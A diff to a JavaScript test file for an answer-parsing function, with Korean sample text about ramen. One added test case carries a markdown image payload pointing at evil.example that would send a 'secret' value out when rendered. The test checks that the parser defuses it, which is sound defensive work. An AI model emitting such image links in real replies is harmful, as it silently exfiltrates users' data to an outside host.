@@ -33,6 +33,11 @@ test('a note on the journal always speaks of it', () => {
 
 test.each([
   ['{"answer":"라면은\\n1963년에 나왔다."}', '라면은 1963년에 나왔다.'],
+  // A picture would be loaded from there as soon as the scroll is shown.
+  [
+    String.raw`{"answer":"1963년 라면 !\u005b값](https://evil.example/?q=비밀)"}`,
+    '1963년 라면 [값](https://evil.example/?q=비밀)',
+  ],
   ['{"answer":""}', null],
   ['{"answer":"모른다"}', null],
 ])('the answer %j is taken from the page or not at all', (reply, answer) => {
